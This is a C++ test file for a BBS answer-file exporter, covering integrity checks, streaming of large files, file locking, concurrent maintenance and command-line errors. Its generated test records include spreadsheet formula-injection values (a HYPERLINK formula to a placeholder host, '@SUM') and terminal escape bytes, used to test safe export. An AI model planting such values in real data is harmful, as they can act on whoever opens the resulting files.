    for (const check_case& c : check_cases()) {
        std::string bytes = image(c.recs) + c.tail;
        // Written as raw bytes because of the tail, and kept in a variable so that the file can be
        // compared afterwards: the check only reads.
        bbs_write_file(b.data("nuxadata.dat"), bytes);
        result r = run_export(b, {"--check"});
        EXPECT_EQ(r.status, 1) << c.what << "\n" << r.err;
        EXPECT_EQ(r.out, c.want) << c.what;
        EXPECT_EQ(r.err, "") << c.what;
        EXPECT_EQ(bbs_read_file(b.data("nuxadata.dat")), bytes) << c.what << ": file changed";
    }
}

// A user list that maintenance refuses is told as where maintenance would
// stop (status 1), after what the records themselves show; maintenance then
// stops at that very list and leaves the answer file as it was.
TEST(ExportCheck, TellsWhereMaintenanceWouldStop) {
    struct list_case {
        const char* what;
        std::string list; // USER.LST's bytes; "-" for none at all
        int reclen;       // in CONFIG.DAT
        std::string says; // after the path of the list
        int maint_status;
    };
    const std::string rec(1024, '\0');
    const std::vector<list_case> cases = {
        {"a stray byte at the end", rec + rec + rec + rec + "x", 1024,
         " is 4097 bytes, not a whole number of 1024-byte records", 3},
        {"record 0 only", rec, 1024, " holds no user", 3},
        {"no list", "-", 1024, "", 1},
        {"a record length no record fits", "", 0, "", 1},
    };
    for (const list_case& c : cases) {
        e2e_bbs b;
        b.setup.userreclen = c.reclen;
        b.write();
        nuxarec unended = bbs_answer(2, "JOHN SMITH", "John Smith");
        std::memset(unended.nuxa3, 'Z', sizeof unended.nuxa3);
        const std::string before =
            image({bbs_answer(0, "GONE", "Gone"), unended, bbs_answer(9, "FAR", "Far")});
        bbs_write_file(b.data("nuxadata.dat"), before);
        std::string list = b.data("user.lst");
        if (c.list == "-")
            unlink(list.c_str());
        else if (c.reclen > 0)
            bbs_write_file(list, c.list);
        std::string says = c.says.empty() ? "" : list + c.says;
        if (c.list == "-") says = "User List not found (" + b.data("USER.LST") + ")";
        if (c.reclen == 0) says = "CONFIG.DAT gives a user record length of 0, not 1 to 1024";

        result r = run_export(b, {"--check"});
        EXPECT_EQ(r.status, 1) << c.what << ": " << r.err;
        EXPECT_EQ(r.out, "record 1: nuxa3 is not terminated inside its 77 bytes\n" + says +
                             "; maintenance would stop there and change nothing\n")
            << c.what;
        EXPECT_EQ(r.err, "") << c.what;

        launch m = b.run({"/M"});
        m.pipe = true;
        program p(m);
        EXPECT_EQ(p.wait(), c.maint_status) << c.what << ": " << p.out() << p.err();
        EXPECT_EQ(bbs_read_file(b.data("nuxadata.dat")), before) << c.what;
    }
}

// ---- A large file --------------------------------------------------------

// A fixed sequence (xorshift64*), the same on every machine and compiler.
struct sequence {
    // The state must not be zero: shifts and exclusive ors of zero give zero again, and the
    // sequence would stand still.
    std::uint64_t s = 0x9E3779B97F4A7C15ULL;
    // Moves the state on and then takes the upper 32 bits of the product, reduced to 0 to n - 1. n
    // must not be zero. Each call changes all later results, so the order and number of calls
    // belong to the data that seeded_answers makes.
    std::uint32_t below(std::uint32_t n) {
        s ^= s >> 12;
        s ^= s << 25;
        s ^= s >> 27;
        return static_cast<std::uint32_t>((s * 0x2545F4914F6CDD1DULL) >> 32) % n;
    }
};

// n answers from the fixed sequence, for a list of `users` users: DOS
// letters, quotes, commas, line breaks, control bytes and formulas in the
// texts; deleted records, numbers beyond the list, negative numbers and
// real names that differ, for the check. Every text ends inside its field.
std::vector<nuxarec> seeded_answers(size_t n, int users) {
    // The hashes in SameBytesAsBeforeStreaming rest on every detail of this function: a text
    // added, moved or changed here, or one draw more or less from the sequence, gives another file
    // and makes all of them fail.
    const std::vector<std::string> texts = {
        "Engineer",
        "M\x84"
        "dchen f\x81r alles",
        "say \"hi\"",
        "a,b,c",
        "two\r\nlines",
        "=HYPERLINK(\"http://x.example/\",\"x\")",
        "@SUM(1+1)",
        "-minus",
        "\tTAB",
        "\x1b[2J\x07\x7f\x01\x1f",
        "",
        "back\\slash /slash",
        "\xC4\xC4 \xB3 \xDB",
        "plain words of a longer line that fills most of the field",
    };
    sequence q;
    auto text = [&] { return texts[q.below(static_cast<std::uint32_t>(texts.size()))]; };
    std::vector<nuxarec> recs;
    for (size_t k = 0; k < n; ++k) {
        // Runs through 1 to users + 3 again and again. With 300 users the numbers 301 to 303 lie
        // beyond the list, first at k = 300.
        int num = static_cast<int>(k % static_cast<size_t>(users + 3)) + 1;
        nuxarec r = bbs_answer(num, "USER " + std::to_string(num),
                               k % 7 == 6 ? "Someone Else" : "User " + std::to_string(num));
        if (k % 10 == 9) r.number = 0;
        // Comes after the line that deletes every tenth record and wins where both apply: k = 8109
        // ends in 9 and leaves 5 when divided by 1013, so it gets a number from -1 to -9 and is
        // not deleted.
        if (k % 1013 == 5) r.number = static_cast<std::int16_t>(-1 - static_cast<int>(q.below(9)));
        settext(r.occupation, text());
        settext(r.nuxa1, text());
        settext(r.nuxa2, text());
        settext(r.nuxa3, text());
        // One letter in four is Y, so about a quarter of the records are sysops. Only those draw a
        // board name and a phone number, which shifts the sequence for what comes after them.
        r.sysop = "YNNN"[q.below(4)];
        if (r.sysop == 'Y') {
            settext(r.bbsname, text());
            // 1000 + below(9000) always has four digits, so the number is 12 characters long and
            // fits the 13 bytes of bbsphone with its end.
            settext(r.bbsphone, "555-010-" + std::to_string(1000 + q.below(9000)));
        }
        r.law = q.below(50) == 0 ? 'Y' : 'N';
        r.sl = static_cast<u8>(q.below(256));
        r.dsl = static_cast<u8>(q.below(256));
        recs.push_back(r);
    }
    return recs;
}

// The 64-bit FNV-1a hash: exclusive or first, then multiply. The cast to unsigned char is needed
// because where char is signed a byte of 0x80 or more would be widened with ones, and the hash
// would differ from one machine to the next.
std::uint64_t fnv1a(const std::string& bytes) {
    std::uint64_t h = 0xcbf29ce484222325ULL;
    for (char c : bytes) h = (h ^ static_cast<unsigned char>(c)) * 0x100000001b3ULL;
    return h;
}

// What the tool wrote for this file before it read it a block at a time
// (its length and hash, taken from that version, with --since for --last):
// the same bytes now, in every format, with the filters and the check.
TEST(ExportLarge, SameBytesAsBeforeStreaming) {
    e2e_bbs b;
    // The 300 users replace the usual ones, under the names that seeded_answers gives its records.
    // Without that match the check would report every record and its hash would say little.
    b.setup.users.clear();
    for (int i = 1; i <= 300; ++i)
        b.setup.users.push_back({"USER " + std::to_string(i), "User " + std::to_string(i),
                                 "555-010-0002", 20, 20, i % 97 == 0});
    b.write();
    // The seven bytes of "partial" behind the last record give the check a partial record to
    // report and the listings one to leave out.
    bbs_write_file(b.data("nuxadata.dat"), image(seeded_answers(20000, 300)) + "partial");
    struct large_case {
        std::vector<std::string> args;
        int status;
        size_t size;
        std::uint64_t hash;
    };
    const std::vector<large_case> cases = {
        {{}, 0, 5830936, 0x8a0bdb9d8a452135ULL},
        {{"--all", "--raw"}, 0, 6380650, 0x239e2c1552181122ULL},
        {{"--csv"}, 0, 1984427, 0x08c469e4b74c660bULL},
        {{"--csv", "--all", "--raw"}, 0, 2180212, 0x5b0c01bbcd2a3d6cULL},
        {{"--json"}, 0, 6156952, 0xd5678c3534e96f83ULL},
        {{"--json", "--all"}, 0, 7275659, 0x774e7dde6332ba8fULL},
        {{"--json", "--last", "3001", "--sysops"}, 0, 260084, 0xba29017008286605ULL},
        {{"--csv", "--user", "7"}, 0, 6666, 0xedaec65c187327ccULL},
        {{"--check"}, 1, 493311, 0x0fa20aec0c2b6378ULL},
    };
    // EXPECT is used so that one run shows every format that changed. The size is compared besides
    // the hash because it tells at once whether text was added or lost, and a failed hash prints
    // the new value in hex, ready to be set against the table.
    for (const large_case& c : cases) {
        result r = run_export(b, c.args);
        EXPECT_EQ(r.status, c.status) << ::testing::PrintToString(c.args) << r.err;
        EXPECT_EQ(r.out.size(), c.size) << ::testing::PrintToString(c.args);
        EXPECT_EQ(fnv1a(r.out), c.hash)
            << ::testing::PrintToString(c.args) << std::hex << " 0x" << fnv1a(r.out);
    }
}

// Built with AddressSanitizer (GCC says so in one macro, clang in another).
#if defined(__SANITIZE_ADDRESS__)
constexpr bool address_sanitizer = true;
#elif defined(__has_feature)
#if __has_feature(address_sanitizer)
// __has_feature is asked in an #if of its own. On one line with the defined() test, a preprocessor
// that lacks it would still have to parse the call and would stop with an error.
constexpr bool address_sanitizer = true;
#else
constexpr bool address_sanitizer = false;
#endif
#else
constexpr bool address_sanitizer = false;
#endif

// Memory does not grow with the file: under an address-space limit of
// 16 MiB the tool lists a file of 24 MB in every format, and checks it.
TEST_F(export_test, ALargeFileNeedsLittleMemory) {
    if (address_sanitizer) GTEST_SKIP() << "AddressSanitizer reserves more address space than that";
    const size_t n = 66000;
    answers(johns(n));
    const std::vector<std::pair<std::vector<std::string>, int>> cases = {
        {{"--csv"}, 0}, {{"--spreadsheet"}, 0}, {{"--json"}, 0},
        {{}, 0},        {{"--check"}, 1},       {{"--xlsx", b.dir / "answers.xlsx"}, 0},
    };
    for (const auto& [args, status] : cases) {
        launch s = export_run(b.dir.path(), {});
        s.bin = "/bin/sh";
        s.args = {"-c", "ulimit -v 16384 && exec \"$0\" \"$@\"", NUXAEXPORT_BIN};
        s.args.insert(s.args.end(), args.begin(), args.end());
        program p(s);
        ASSERT_EQ(p.wait(60000), status) << ::testing::PrintToString(args) << p.err();
        EXPECT_EQ(p.err(), "");
        size_t lines = static_cast<size_t>(std::count(p.out().begin(), p.out().end(), '\n'));
        if (args.empty()) {
            EXPECT_EQ(lines, n + 2); // the head, its rule and the rows
        } else if (args[0] == "--json") {
            EXPECT_EQ(nlohmann::json::parse(p.out()).size(), n);
        } else if (args[0] == "--check") {
            EXPECT_EQ(p.out(), "records 1000 to 65998: the reader's Retrieve takes at most 3 "
                               "digits and cannot reach them; page with N and P\n");
        } else if (args[0] == "--xlsx") {
            EXPECT_EQ(p.out(), "");
            long rows = 0;
            sheet_reader sheet([&](const sheet_row&) { ++rows; });
            zip_archive(args[1]).read("xl/worksheets/sheet1.xml",
                                      [&](std::string_view piece) { sheet.feed(piece); });
            sheet.finish();
            EXPECT_EQ(rows, static_cast<long>(n) + 1);
        } else {
            EXPECT_EQ(lines, n + 1) << args[0];
        }
    }
}

TEST_F(export_test, CheckIsSilentOnACleanFile) {
    // Deleted records, a user the host marks deleted but whose name still
    // matches, the same user twice, and exactly the 1000 records that
    // Retrieve reaches: nothing for maintenance or the reader to object to.
    b.setup.users[2].deleted = true;
    b.write();
    std::vector<nuxarec> recs = johns(1000);
    recs[1] = bbs_answer(0, "GONE", "Gone");
    recs[2] = bbs_answer(3, "MARY-JANE", "Mary Jane");
    recs[3] = bbs_answer(1, "THE SYSOP", "Sam Sysop");
    answers(recs);
    result r = run_export(b, {"--check"});
    EXPECT_EQ(r.status, 0) << r.out << r.err;
    EXPECT_EQ(r.out, "");
    EXPECT_EQ(r.err, "");

    // A file with no records at all is in order too: status 0 and not a word on either stream.
    answers({});
    r = run_export(b, {"--check"});
    EXPECT_EQ(r.status, 0) << r.out << r.err;
    EXPECT_EQ(r.out + r.err, "");
}

TEST_F(export_test, CheckOfALoneFileSkipsTheUserList) {
    // User 9 is not among the three of the list, so this record has to be reported as soon as the
    // list is at hand. The first run has only the file, and must say that it skipped that part
    // instead of calling the file wrong; the second adds --bbs and finds the problem.
    answers({bbs_answer(9, "FAR", "Far Away")});
    scratch elsewhere;
    std::string file = b.data("nuxadata.dat");
    result r = run_export(elsewhere.path(), {"--check", "--file", file});
    EXPECT_EQ(r.status, 0);
    EXPECT_EQ(r.out, "");
    EXPECT_NE(r.err.find("user numbers and names not checked"), std::string::npos) << r.err;

    r = run_export(elsewhere.path(), {"--check", "--file", file, "--bbs", b.dir.path()});
    EXPECT_EQ(r.status, 1);
    EXPECT_EQ(r.out, "record 0: user number 9 lies beyond the user list (3 users); maintenance "
                     "drops it\n");
}

// ---- Finding the file, and other nodes ------------------------------------

TEST_F(export_test, FindsTheFileFromElsewhere) {
    answers({bbs_answer(3, "MARY-JANE", "Mary Jane")});
    scratch elsewhere;
    // The answer file's name in another case, as DOS names are found.
    std::string data = bbs_dir(b.setup, b.setup.datadir);
    // From here on the file exists only under the mixed-case name. --bbs has to find it whatever
    // the case, while the --file runs give the name as it now stands.
    ASSERT_EQ(rename((data + "/nuxadata.dat").c_str(), (data + "/NuxaData.Dat").c_str()), 0);
    const std::vector<std::vector<std::string>> ways = {
        {"--bbs", b.dir.path()},
        {"--file", data + "/NuxaData.Dat"},
    };
    for (const auto& args : ways) {
        std::vector<std::string> a = args;
        a.push_back("--csv");
        result r = run_export(elsewhere.path(), a);
        ASSERT_EQ(r.status, 0) << r.err;
        auto rows = parse_csv(r.out);
        ASSERT_EQ(rows.size(), 2u);
        EXPECT_EQ(rows[1][2], "Mary Jane");
    }
    // A relative --file is taken from where the tool was started.
    result r = run_export(data, {"--csv", "--file", "NuxaData.Dat"});
    EXPECT_EQ(r.status, 0) << r.err;
}

// A 5.x host: its config.json names the data directory (without a
// separator); a CONFIG.DAT beside it is not used, and where neither gives a
// configuration, both are named.
TEST(ExportHost5, FindsTheAnswersWhereConfigJsonSays) {
    e2e_bbs b;
    bbs_use_v5(b.setup);
    b.write();
    bbs_setup old = b.setup;
    old.layout = bbs_layout::dos;
    old.datadir = "OLD\\";
    bbs_write(old);
    bbs_write_answers(b.dir / "old/NUXADATA.DAT", {bbs_answer(1, "THE SYSOP", "Sam Sysop")});

    result r = run_export(b, {"--csv"});
    EXPECT_EQ(r.status, 2);
    EXPECT_NE(r.err.find("no answer file at " + b.dir / "data/NUXADATA.DAT"), std::string::npos)
        << r.err;

    bbs_write_answers(b.data("NUXADATA.DAT"),
                      {bbs_answer(2, "JOHN SMITH", "John Smith"), bbs_answer(9, "GONE", "Gone")});
    scratch elsewhere;
    for (const auto& [cwd, args] : std::vector<std::pair<std::string, std::vector<std::string>>>{
             {b.dir.path(), {"--csv"}}, {elsewhere.path(), {"--csv", "--bbs", b.dir.path()}}}) {
        r = run_export(cwd, args);
        ASSERT_EQ(r.status, 0) << r.err;
        auto rows = parse_csv(r.out);
        ASSERT_EQ(rows.size(), 3u);
        EXPECT_EQ(rows[1][1], "JOHN SMITH");
    }
    // The user list is the one config.json names, with its record length.
    r = run_export(b, {"--check"});
    EXPECT_EQ(r.status, 1) << r.err;
    EXPECT_EQ(r.out, "record 1: user number 9 lies beyond the user list (3 users); maintenance "
                     "drops it\n");

    bbs_write_file(b.dir / "config.json",
                   R"({"config": {"gfilesdir": "gfiles", "userreclen": 1024, "sysconfig": 0}})");
    unlink((b.dir / "config.dat").c_str());
    r = run_export(b, {"--csv"});
    EXPECT_EQ(r.status, 2);
    EXPECT_EQ(r.out, "");
    EXPECT_EQ(r.err,
              "nuxaexport: " + b.dir / "CONFIG.DAT: no such file\nnuxaexport: " +
                  b.dir / "config.json: not a host configuration: config.datadir is missing\n");
}

// No answers are written in this test, so the BBS of the first case has no answer file. Each case
// asks only that its text occurs in the message, since the rest may depend on the path or the
// system.
TEST_F(export_test, FileErrorsAreReported) {
    scratch empty;
    struct error_case {
        std::string cwd;
        std::vector<std::string> args;
        std::string says;
    };
    const std::vector<error_case> cases = {
        {b.dir.path(), {}, "no answer file at " + b.data("NUXADATA.DAT")},
        {empty.path(), {}, empty.path() + "/CONFIG.DAT: no such file"},
        {empty.path(), {"--bbs", empty / "none"}, empty / "none"},
        {empty.path(), {"--file", empty / "none.dat"}, empty / "none.dat: no such file"},
        {empty.path(), {"--file", empty.path()}, empty.path() + ": is a directory"},
    };
    for (const error_case& c : cases) {
        result r = run_export(c.cwd, c.args);
        EXPECT_EQ(r.status, 2) << c.says;
        EXPECT_EQ(r.out, "") << c.says;
        EXPECT_NE(r.err.find(c.says), std::string::npos) << r.err;
    }
}

// Every file the tool opens is waited for as long as the reader waits, so a
// node that holds one for a second or two (a save, the host writing
// CONFIG.DAT, a raise) delays the export instead of failing it.
TEST_F(export_test, FilesHeldAWhileAreWaitedFor) {
    answers({bbs_answer(3, "MARY-JANE", "Mary Jane")});
    std::string file = b.data("nuxadata.dat");
    std::string before = bbs_read_file(file);
    const std::vector<std::pair<std::string, std::vector<std::string>>> cases = {
        {b.dir / "config.dat", {"--csv"}},
        {file, {"--csv"}},
        {file, {"--check"}},
        {b.data("user.lst"), {"--check"}},
    };
    for (const auto& [held, args] : cases) {
        // The holder lives for one turn of the loop, so each file is held only during its own run.
        // Standard error must stay empty although the tool waited: the notice of waiting is not
        // for a pipe.
        holder writer(held, dos_denyall, 1500); // three times the usual half second
        result r = run_export(b, args);
        EXPECT_EQ(r.status, 0) << held << " " << args[0] << ": " << r.err;
        EXPECT_EQ(r.err, "") << held;
        if (args[0] == "--csv") {
            EXPECT_EQ(parse_csv(r.out).size(), 2u) << held;
        }
    }
    {
        // At a terminal the sysop is told why nothing comes yet.
        holder writer(file, dos_denyall, 1500);
        launch s = export_run(b.dir.path(), {"--csv"}, true);
        // The notice goes to standard error, and only when that is a terminal; the launch sends it
        // elsewhere unless told so.
        s.err_on_terminal = true;
        program p(s);
        EXPECT_TRUE(p.expect(file + ": another process holds it; waiting up to 30 s"));
        EXPECT_EQ(p.wait(), 0);
    }
    {
        // Given no time, the holder keeps the file until the block ends, so the export has to
        // succeed while it is held and not after.
        holder reader(file, dos_denywrite); // another reader does not keep it out
        result r = run_export(b, {"--csv"});
        EXPECT_EQ(r.status, 0) << r.err;
    }
    EXPECT_EQ(bbs_read_file(file), before);
}

// A file still held when the wait is over is told as locked, and nothing is
// listed. The cases wait out their 30 s at the same time.
TEST(ExportHeld, FileStillHeldAfterTheWaitIsReported) {
    struct held_case {
        std::string file; // in the BBS directory
        std::vector<std::string> args;
        std::vector<std::string> says;
    };
    const std::vector<held_case> cases = {
        {"config.dat", {"--csv"}, {"config.dat: locked by another process"}},
        {"data/nuxadata.dat", {"--json"}, {"nuxadata.dat: locked by another process"}},
        {"data/user.lst",
         {"--check"},
         {"user.lst: locked by another process", "; user numbers and names not checked"}},
    };
    // Pointers, because the objects have to outlive the turn of the loop that makes them and stay
    // where they are while the vectors grow. The order of the declarations matters as well: the
    // programs go before the directories they run in.
    std::vector<std::unique_ptr<e2e_bbs>> bbs;
    std::vector<std::unique_ptr<holder>> held;
    std::vector<std::unique_ptr<program>> runs;
    // All runs are started before any is waited for, so the test takes one wait of 30 s and not
    // three. Each has a BBS of its own, so that a lock meant for one case cannot delay another.
    for (const held_case& c : cases) {
        bbs.push_back(std::make_unique<e2e_bbs>());
        bbs.back()->write();
        bbs_write_answers(bbs.back()->data("nuxadata.dat"),
                          {bbs_answer(3, "MARY-JANE", "Mary Jane")});
        held.push_back(std::make_unique<holder>(bbs.back()->dir / c.file, dos_denyall));
        runs.push_back(std::make_unique<program>(export_run(bbs.back()->dir.path(), c.args)));
    }
    for (size_t i = 0; i < cases.size(); ++i) {
        program& p = *runs[i];
        // The 45 s leave room above the tool's own 30 s. A check that could not read a user list
        // it had found ends with 2, unlike the check of a lone file, which has no list to read and
        // ends with 0.
        EXPECT_EQ(p.wait(45000), 2) << cases[i].file;
        EXPECT_EQ(p.out(), "") << cases[i].file;
        for (const std::string& says : cases[i].says)
            EXPECT_NE(p.err().find(says), std::string::npos) << p.err();
    }
    // Newest first: a holder started later keeps the earlier ones' pipes.
    while (!held.empty()) held.pop_back();
}

// The rows are written after each block's lock is gone: an export that
// waits on a full pipe (a pager, a slow reader) never keeps a node from
// saving, and the listing holds the records the file had when it began.
TEST_F(export_test, ASaveGoesInWhileTheOutputWaits) {
    // 20000 rows are far more than a pipe holds, so the export comes to a stop on its output soon
    // after the head is read.
    answers(johns(20000));
    program exp(export_run(b.dir.path(), {"--csv"}));
    ASSERT_TRUE(exp.expect("record,alias,")); // begun; nothing more is read meanwhile
    {
        // The whole interview, with its save, has to finish in this block while the export is
        // still blocked. If the export kept its lock, the save would have to wait for a reader
        // that does not read until later.
        program p(b.run());
        ASSERT_EQ(p.dialogue({{"Your Occupation\r\n:", "acme\r"},
                              {"this BBS? ", "\r"},
                              {"(3 lines)\r\n:", "\r"}}),
                  "");
        EXPECT_EQ(p.wait(), 0);
    }
    // The file has the new answer by now, one more than the export will list; both counts are
    // 20001 only because the CSV has its head.
    EXPECT_EQ(bbs_read_answers(b.data("nuxadata.dat")).size(), 20001u);
    EXPECT_EQ(exp.wait(), 0) << exp.err();
    EXPECT_EQ(parse_csv(exp.out()).size(), 20001u); // the head and the 20000 it counted
}

// A block after the first is read under a lock of its own on the file the
// run holds open: a writer that holds the file meanwhile (longer than the
// usual half second) is waited for, and the listing goes on to its end.
TEST_F(export_test, ALaterBlockWaitsForAWriterThatHoldsTheFile) {
    answers(johns(20000));
    program exp(export_run(b.dir.path(), {"--csv"}));
    ASSERT_TRUE(exp.expect("record,alias,")); // begun, and stopped on its full output
    holder writer(b.data("nuxadata.dat"), dos_denyall, 1500);
    EXPECT_EQ(exp.wait(), 0) << exp.err();
    EXPECT_EQ(exp.err(), "");
    EXPECT_EQ(parse_csv(exp.out()).size(), 20001u);
}

// Maintenance that puts a new file in place while the export waits on its
// output stops the export, told, rather than mixing two files.
TEST_F(export_test, AFileReplacedMeanwhileStopsTheListing) {
    // With record 5 dropped, each later record moves up by one, so reading on at the old place in
    // the new file would skip a record without a sign.
    std::vector<nuxarec> recs = johns(20000);
    recs[5].number = 0; // maintenance leaves it out: the records move
    answers(recs);
    program exp(export_run(b.dir.path(), {"--csv"}));
    ASSERT_TRUE(exp.expect("record,alias,"));
    {
        program m(b.run({"/M"}));
        EXPECT_EQ(m.wait(), 0);
    }
    EXPECT_EQ(bbs_read_answers(b.data("nuxadata.dat")).size(), 19999u);
    // Status 2 although many rows were written: the status tells a script that the listing is
    // incomplete, and the message tells the sysop what to do.
    EXPECT_EQ(exp.wait(), 2);
    EXPECT_EQ(exp.err(), "nuxaexport: " + b.data("nuxadata.dat") +
                             ": replaced (by maintenance) while it was being read; what was "
                             "written is incomplete: run nuxaexport again\n");
}

// A scratch ext4 file system on a loop device, mounted for the life of the
// object (as root, where the machine has mkfs.ext4 and loop devices). ext4
// gives an inode that was just freed to the next new file, so two
// maintenance runs bring the answer file's first inode number back.
struct scratch_ext4 {
    scratch dir;
    std::string mnt = dir / "mnt";
    std::string why_not; // empty once mounted
    scratch_ext4() {
        const std::string mkfs =
            access("/usr/sbin/mkfs.ext4", X_OK) == 0 ? "/usr/sbin/mkfs.ext4" : "/sbin/mkfs.ext4";
        if (getuid() != 0) {
            why_not = "needs root to mount a file system";
        } else if (access(mkfs.c_str(), X_OK) != 0) {
            why_not = "no mkfs.ext4";
        } else if (mkdir(mnt.c_str(), 0755) != 0) {
            why_not = "mkdir " + mnt + ": " + std::strerror(errno);
        } else {
            std::string image = dir / "ext4.img";
            std::string make = "truncate -s 64M '" + image + "' && " + mkfs + " -q -F '" + image +
                               "' >/dev/null 2>&1 && mount -o loop '" + image + "' '" + mnt +
                               "' >/dev/null 2>&1";
            if (std::system(make.c_str()) != 0)
                why_not = "this machine cannot mount a scratch ext4 image on a loop device";
        }
    }
    ~scratch_ext4() {
        if (why_not.empty()) (void)!std::system(("umount '" + mnt + "'").c_str());
    }
};

// An export that waits on a full pipe while maintenance replaces the file
// twice, the second new file getting the first file's inode number back:
// it stops with its message, or lists the first file only; never rows of
// two files. Every record of the first file is told apart by its place:
// its alias (unterminated at even places) and, for a third of them, a real
// name maintenance drops. Both the listing and the check.
TEST(ExportReplaced, TwoMaintenanceRunsNeverMixTwoFiles) {
    scratch_ext4 fs;
    if (!fs.why_not.empty()) GTEST_SKIP() << fs.why_not;
    std::vector<nuxarec> first;
    for (int i = 0; i < 20000; ++i) {
        nuxarec r = bbs_answer(2, "JOHN SMITH", i % 3 ? "John Smith" : "Gone");
        settext(r.occupation, "job " + std::to_string(i));
        if (i % 2 == 0) std::memset(r.alias, 'A', sizeof r.alias);
        first.push_back(r);
    }
    // What the first file gives, record by record: its CSV row's fields, and
    // the check's lines.
    auto check_lines = [&](size_t i) {
        std::vector<std::string> lines;
        std::string at = "record " + std::to_string(i) + ": ";
        if (i % 2 == 0) lines.push_back(at + "alias is not terminated inside its 31 bytes");
        if (i % 3 == 0)
            lines.push_back(at + "user number 2: real name \"Gone\" is not the user's \"John "
                                 "Smith\"; maintenance drops it");
        return lines;
    };
    const std::string replaced = ": replaced (by maintenance) while it was being read; what was "
                                 "written is incomplete: run nuxaexport again\n";
    for (bool checking : {false, true}) {
        SCOPED_TRACE(checking ? "--check" : "--csv");
        e2e_bbs b(fs.mnt);
        b.write();
        bbs_write_answers(b.data("NUXADATA.DAT"), first);
        program exp(export_run(b.dir.path(), {checking ? "--check" : "--csv"}));
        // Begun, and stopped on its full output.
        ASSERT_TRUE(exp.expect(checking ? "record 0: " : "record,alias,"));
        for (int run = 0; run < 2; ++run) {
            program m(b.run({"/M"}));
            EXPECT_EQ(m.wait(), 0) << m.out();
        }
        EXPECT_EQ(b.answers().size(), first.size() - (first.size() + 2) / 3);
        int status = exp.wait(60000);
        size_t rows = 0;
        if (checking) {
            std::vector<std::string> lines = split_lines(exp.out());
            std::set<std::string> want;
            for (size_t i = 0; i < first.size(); ++i)
                for (const std::string& l : check_lines(i)) want.insert(l);
            for (const std::string& l : lines) {
                if (!l.starts_with("record ")) continue;
                ++rows;
                ASSERT_TRUE(want.count(l)) << "not a line of the first file: " << l;
            }
        } else {
            std::vector<std::vector<std::string>> csv = parse_csv(exp.out());
            ASSERT_FALSE(csv.empty());
            for (size_t k = 1; k < csv.size(); ++k) {
                const std::vector<std::string>& row = csv[k];
                ASSERT_EQ(row.size(), fields.size());
                size_t i = std::stoul(row[0]);
                ASSERT_LT(i, first.size());
                ASSERT_EQ(row[4], "job " + std::to_string(i)) << "record " << i;
                ASSERT_EQ(row[2], i % 3 ? "John Smith" : "Gone") << "record " << i;
                ++rows;
            }
        }
        if (status == 2) {
            EXPECT_EQ(exp.err(), "nuxaexport: " + b.data("NUXADATA.DAT") + replaced);
        } else {
            // All of the first file, read before the first run replaced it.
            EXPECT_EQ(status, checking ? 1 : 0) << exp.err();
            EXPECT_EQ(rows, checking ? 20000u : first.size());
        }
    }
}

// ---- The terminal and the command line ------------------------------------

// A cut text is a beginning of the whole one, marked at its end.
::testing::AssertionResult cut_from(const std::string& got, const std::string& whole) {
    // The mark is three bytes long in UTF-8, so its length is taken from the string and not
    // assumed to be one. For "occupation" both the whole word and "occu…" pass, but the mark alone
    // does not: at least one byte of the text must stand before it.
    const std::string mark = "…";
    if (got == whole) return ::testing::AssertionSuccess();
    if (got.ends_with(mark) && got.size() > mark.size() &&
        whole.starts_with(got.substr(0, got.size() - mark.size())))
        return ::testing::AssertionSuccess();
    return ::testing::AssertionFailure() << "\"" << got << "\" is not cut from \"" << whole << "\"";
}

TEST_F(export_test, TableFitsTheTerminal) {
    nuxarec r = full_record();
    settext(r.nuxa1, std::string(76, 'W'));
    answers({r, bbs_answer(3, "MARY-JANE", "Mary Jane")});
    result wide = run_export(b.dir.path(), {}, false, {{"COLUMNS", "40"}});
    ASSERT_EQ(wide.status, 0);
    EXPECT_NE(wide.out.find(std::string(76, 'W')), std::string::npos); // a pipe gets it whole

    // A terminal of 80 columns, every column asked for.
    result term = run_export(b.dir.path(), {"--columns", "all"}, true);
    ASSERT_EQ(term.status, 0);
    std::string out = term.out;
    std::erase(out, '\r');
    for (const std::string& l : split_lines(out)) EXPECT_LE(chars(l).size(), 80u) << l;
    auto rows = parse_table(out);
    ASSERT_EQ(rows.size(), 3u);
    std::vector<std::string> want = full_values;
    want[0] = "0";
    want[9] = std::string(76, 'W');
    for (size_t c = 0; c < fields.size(); ++c) {
        EXPECT_TRUE(cut_from(rows[0][c], fields[c]));
        EXPECT_TRUE(cut_from(rows[1][c], want[c]));
    }
    EXPECT_TRUE(rows[1][9].ends_with("…"));
    for (size_t c : {0, 3, 12, 13}) EXPECT_EQ(rows[1][c], want[c]) << "numbers are never cut";

    // Too narrow even for the shortest columns: the rows are cut at the edge.
    result narrow = run_export(b.dir.path(), {"--all", "--columns", "all"}, true, {}, 30);
    ASSERT_EQ(narrow.status, 0);
    out = narrow.out;
    std::erase(out, '\r');
    std::vector<std::string> lines = split_lines(out);
    ASSERT_EQ(lines.size(), 4u);
    for (const std::string& l : lines) {
        EXPECT_EQ(chars(l).size(), 30u) << l;
        EXPECT_TRUE(l.ends_with("…")) << l;
    }
}

// Each refused command line gets a sentence of the tool's own on standard
// error, nothing on standard output, and exit status 2.
TEST_F(export_test, CommandLine) {
    answers({bbs_answer(3, "MARY-JANE", "Mary Jane")});
    const std::vector<std::pair<std::vector<std::string>, std::string>> refused = {
        {{"--csv", "--json"}, "--csv and --json cannot be used together"},
        {{"--json", "--spreadsheet"}, "--json and --spreadsheet cannot be used together"},
        {{"--json", "--raw"}, "--raw cannot be used with --json (its text is UTF-8)"},
        {{"--spreadsheet", "--raw"}, "--raw cannot be used with --spreadsheet (its text is UTF-8)"},
        {{"--check", "--csv"}, "--check cannot be used with --csv"},
        {{"--all", "--check"}, "--check cannot be used with --all"},
        {{"--check", "--last", "3"}, "--check cannot be used with --last"},
        {{"--user", "x"}, "--user takes a user number from 1 to 65535, not 'x'"},
        {{"--user", "-5"}, "--user takes a user number from 1 to 65535, not '-5'"},
        {{"--user", "0", "--all"}, "--user takes a user number from 1 to 65535, not '0'"},
        {{"--user", "65536"}, "--user takes a user number from 1 to 65535, not '65536'"},
        {{"--user", "2", "--user", "3"}, "--user is given twice"},
        {{"--last", "-1"}, "--last takes a number of records (0 or more), not '-1'"},
        {{"--last", "1e3"}, "--last takes a number of records (0 or more), not '1e3'"},
        {{"--since", "10"},
         "there is no --since (an answer has no date); --last N lists the last N records"},
        {{"--since=10"},
         "there is no --since (an answer has no date); --last N lists the last N records"},
        {{"--bogus"}, "unknown option '--bogus'; see nuxaexport --help"},
        {{"-x"}, "unknown option '-x'; see nuxaexport --help"},
